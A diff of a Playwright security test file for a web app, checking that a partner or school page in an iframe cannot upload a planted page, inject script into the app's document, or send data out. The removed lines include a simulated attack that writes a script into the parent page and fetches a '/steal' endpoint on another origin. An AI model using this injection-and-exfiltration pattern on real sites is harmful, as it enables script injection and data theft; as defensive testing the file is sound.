@@ -1,5 +1,6 @@
 import { expect, test, type Page, type Route } from '@playwright/test';
 import config from '../playwright.config';
+import { nothingReached, reachForTheApp } from './harness/reach';
 import { serveHarness } from './harness/serve';
 
 const token = 'demo-token-13800000000';
@@ -76,7 +77,7 @@ async function start(page: Page) {
 test('a partner page cannot plant a page under the app origin: its upload is refused without a login', async ({
   page,
 }) => {
-  const { toPartner } = await start(page);
+  const { toPartner, violations } = await start(page);
   // What the server answers the partner page's upload (the page itself cannot read it).
   const uploadAnswer = new Promise<unknown>((resolve) => {
     void page.context().route('**/admin/upload_pictures', async (route) => {
@@ -85,15 +86,12 @@ test('a partner page cannot plant a page under the app origin: its upload is ref
       await route.fulfill({ response });
     });
   });
-  const planted = page.waitForResponse((response) =>
-    response.url().endsWith('/demo_uploads/partner/activity.html'),
-  );
   await page.getByText('合作活动', { exact: true }).click();
 
   // The first step that stops the attack: a request of another page carries no login of the app.
   expect(await uploadAnswer).toMatchObject({ code: 100020, msg: '请先登录' });
-  // So the frame finds nothing under the app's origin to run.
-  expect((await planted).status()).toBe(404);
+  // And the frame may not hold a page of the app's origin at all: its move there is refused.
+  await expect.poll(() => violations.some((line) => line.includes('frame-src'))).toBe(true);
   await shot(page, 'partner_refused');
 
   expect(toPartner.every((url) => !url.includes('/steal'))).toBe(true);
@@ -143,23 +141,18 @@ test('a logged-in upload of a page is refused, and a stored file never runs as a
   expect(toPartner.every((url) => !url.includes('/steal'))).toBe(true);
 });
 
-test("the app's document runs no script a frame puts into it and sends nothing to another origin", async ({
+test("a school page reaches neither the app's document nor its storage, and the document sends nothing to another origin", async ({
   page,
 }) => {
-  const { toPartner, violations } = await start(page);
+  const { toPartner } = await start(page);
   await page.getByText('活动页', { exact: true }).click();
   const web = page.frameLocator('iframe.vq-web-view');
   await expect(web.getByText('雅思备考活动')).toBeVisible();
+  await expect(page.locator('iframe.vq-web-view')).toHaveAttribute('sandbox', 'allow-scripts');
 
-  // A same-origin page writes a script into its parent and tries to send from there.
-  await web.locator('body').evaluate((_, target) => {
-    const parentDocument = window.parent.document;
-    const script = parentDocument.createElement('script');
-    script.textContent = `window.__planted = true; fetch('${target}/steal?via=fetch');`;
-    parentDocument.body.appendChild(script);
-  }, partner);
-  await expect.poll(() => violations.some((line) => line.includes('script-src'))).toBe(true);
-  expect(await page.evaluate(() => (window as unknown as { __planted?: boolean }).__planted)).toBeUndefined();
+  // The page tries to write a script into its parent, and to read the app's storage and cookies.
+  const reached = await reachForTheApp(web, tokenKey);
+  expect(reached).toEqual(nothingReached);
 
   // The document itself cannot reach another origin either.
   const sent = await page.evaluate(
